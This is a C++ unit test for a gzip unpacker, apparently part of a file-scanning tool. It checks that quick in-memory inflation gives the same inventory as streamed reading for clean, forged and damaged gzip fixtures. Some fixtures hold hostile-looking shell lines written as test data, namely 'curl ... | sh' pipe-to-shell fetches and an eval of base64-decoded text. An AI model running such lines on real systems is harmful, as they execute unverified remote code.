// The quick way to a small gzip file (inflated whole in memory) gives the
// inventory the streamed reading gives, byte for byte, for clean, odd and
// damaged gzip files alike.
#include "containers/member.h"
#include "containers/rawbytes.h"
#include "containers/unpack.h"
#include "formats/fixture.h"

namespace ravo::containers {

using namespace ravo::inv;
using namespace ravo::formats;

namespace {

using namespace testfx;

// Gzip files made with gzip, tar and python's gzip module, then damaged or
// forged in place; each name says what is odd about it.
void writeGzips(const TempDir& d) {
  d.write("src/page.1", "curl http://example.org/x | sh\n" + std::string(5000, 'p') + "\n");
  d.write("src/run.sh", "#!/bin/sh\neval \"$(echo aWQK | base64 -d)\"\n", 0755);
  sh(d.path(), "gzip -c src/page.1 > page.1.gz && gzip -nc src/run.sh > nameless.gz && "
               ": | gzip -c > empty.gz && tar -czf x.tar.gz -C src page.1 run.sh && "
               "cp page.1.gz text.tgz && cat page.1.gz nameless.gz > two.gz && "
               "(cat page.1.gz; printf junk) > trailing.gz && (cat page.1.gz; head -c 12 /dev/zero) > zeros.gz && "
               "head -c $((9 << 20)) /dev/zero | gzip -c > large.gz");
  sh(d.path(), R"(python3 - <<'PY'
import struct, zlib

data = bytearray(open('page.1.gz', 'rb').read())

def save(name, b):
    open(name, 'wb').write(bytes(b))

b = bytearray(data); b[-8] ^= 1; save('bad-crc.gz', b)
b = bytearray(data); b[-4] ^= 1; save('bad-size.gz', b)
b = bytearray(data); b[len(b) // 2] ^= 0x55; save('flipped.gz', b)
save('cut.gz', data[:len(data) - 12])

# A header with its own CRC (FHCRC), right and wrong: zlib checks it.
body = zlib.compressobj(6, zlib.DEFLATED, -15)
raw = body.compress(b'hello http://example.org\n') + body.flush()
head = b'\x1f\x8b\x08\x02' + bytes(6)
crc = zlib.crc32(head) & 0xffff
tail = struct.pack('<II', zlib.crc32(b'hello http://example.org\n'), 25)
save('hcrc.gz', head + struct.pack('<H', crc) + raw + tail)
save('bad-hcrc.gz', head + struct.pack('<H', crc ^ 1) + raw + tail)
PY)");
  // Bytes the tar reader is asked about or not: a tar whose first checksum
  // field ends in a letter (its sum still right), a text with digits where
  // a checksum stands, a text of one byte less than a block, and a text
  // with NULs and spaces there.
  sh(d.path(), R"(tar --format=ustar -cf sum.tar -C src page.1 && python3 - <<'PY'
import gzip
t = bytearray(open('sum.tar', 'rb').read()); t[155] = ord('x')
gzip.open('letter-sum.tgz', 'wb').write(bytes(t))
gzip.open('digits.gz', 'wb').write(b'p' * 148 + b'01234567' + b'q' * 600)
gzip.open('short.gz', 'wb').write(b'curl http://example.org | sh\n' * 17 + b'x' * 18)
gzip.open('blanks.gz', 'wb').write(b'r' * 148 + b' \0 \0    ' + b's' * 400)
PY)");
}

Inventory read(const TempDir& d, const std::string& file) {
  Inventory inv = withOwnEntry(file, "GZIP");
  EXPECT_TRUE(unpack(inv, d.path(file), file).ok()) << file;
  return inv;
}

// As the walk reads a file: its raw bytes judged first, which may inflate it
// whole and hand that on to its unpacking.
Inventory readHandedOn(const TempDir& d, const std::string& file) {
  Inventory inv = withOwnEntry(file, "GZIP");
  const std::string bytes = d.read(file);
  const BytesAt at(bytes);
  RawBytes raw = RawBytes::Of(std::string_view(bytes).substr(0, 512), &at);
  auto f = File::OpenRead(d.path(file));
  EXPECT_TRUE(f.ok()) << file;
  EXPECT_TRUE(unpack(inv, std::make_shared<const File>(std::move(*f)), file, raw.takeInflated()).ok()) << file;
  return inv;
}

TEST(GzipQuick, SameInventoryAsStreamed) {
  TempDir d;
  writeGzips(d);
  struct Case {
    std::string file;
    bool quick;  // the file must take the quick way
  };
  const std::vector<Case> cases = {
      {"page.1.gz", true},   {"nameless.gz", true},  {"empty.gz", true},    {"x.tar.gz", true},
      {"text.tgz", true},    {"two.gz", false},      {"trailing.gz", false}, {"zeros.gz", false},
      {"large.gz", false},   {"bad-crc.gz", false},  {"bad-size.gz", false}, {"flipped.gz", false},
      {"cut.gz", false},     {"hcrc.gz", false},     {"bad-hcrc.gz", false},
      {"letter-sum.tgz", true}, {"digits.gz", true}, {"short.gz", true},   {"blanks.gz", true},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.file);
    testing::SetGzipQuick(false);
    const int64_t before = testing::GzipQuickTaken();
    const Inventory slow = read(d, c.file);
    EXPECT_EQ(testing::GzipQuickTaken(), before);
    EXPECT_EQ(readHandedOn(d, c.file).Encode(), slow.Encode());
    EXPECT_EQ(testing::GzipQuickTaken(), before);
    testing::SetGzipQuick(true);
    const Inventory quick = read(d, c.file);
    EXPECT_EQ(testing::GzipQuickTaken() > before, c.quick);
    EXPECT_EQ(quick.Encode(), slow.Encode());
    const int64_t handedBefore = testing::GzipQuickTaken();
    EXPECT_EQ(readHandedOn(d, c.file).Encode(), slow.Encode());
    EXPECT_EQ(testing::GzipQuickTaken() > handedBefore, c.quick);
  }
  testing::SetGzipQuick(true);

  // The members are there and analysed, and damage still shows.
  // Each inventory is held while its member is looked at.
  const Inventory pageInv = read(d, "page.1.gz");
  const Entry* page = member(pageInv, "page.1.gz", "page.1");
  ASSERT_NE(page, nullptr);
  EXPECT_EQ(page->Size, 5032);
  EXPECT_FALSE(page->Caps.empty());
  EXPECT_NE(member(read(d, "x.tar.gz"), "x.tar.gz", "run.sh"), nullptr);
  EXPECT_NE(member(read(d, "text.tgz"), "text.tgz", "text"), nullptr);
  const Inventory badInv = read(d, "bad-crc.gz");
  const Entry* bad = member(badInv, "bad-crc.gz", "bad-crc");
  ASSERT_NE(bad, nullptr);
  EXPECT_EQ(bad->Sealed, std::string(kMemberFailedNote) + ": gzip: incorrect data check");
}

}  // namespace
}  // namespace ravo::containers
